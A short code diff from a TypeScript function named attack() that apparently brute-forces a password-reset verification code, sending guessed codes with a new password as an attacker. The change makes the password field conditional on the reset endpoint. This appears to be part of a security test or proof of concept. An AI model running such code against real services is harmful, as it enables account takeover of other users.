@@ -33,7 +33,7 @@ async function attack(): Promise<void> {
           {
             requestId: body.data?.requestId ?? 'none',
             code: '00000' + guess,
-            password: 'Neu12345A',
+            ...(request === '/auth/password-reset/request' ? { password: 'Neu12345A' } : {}),
           },
           ATTACKER,
         );
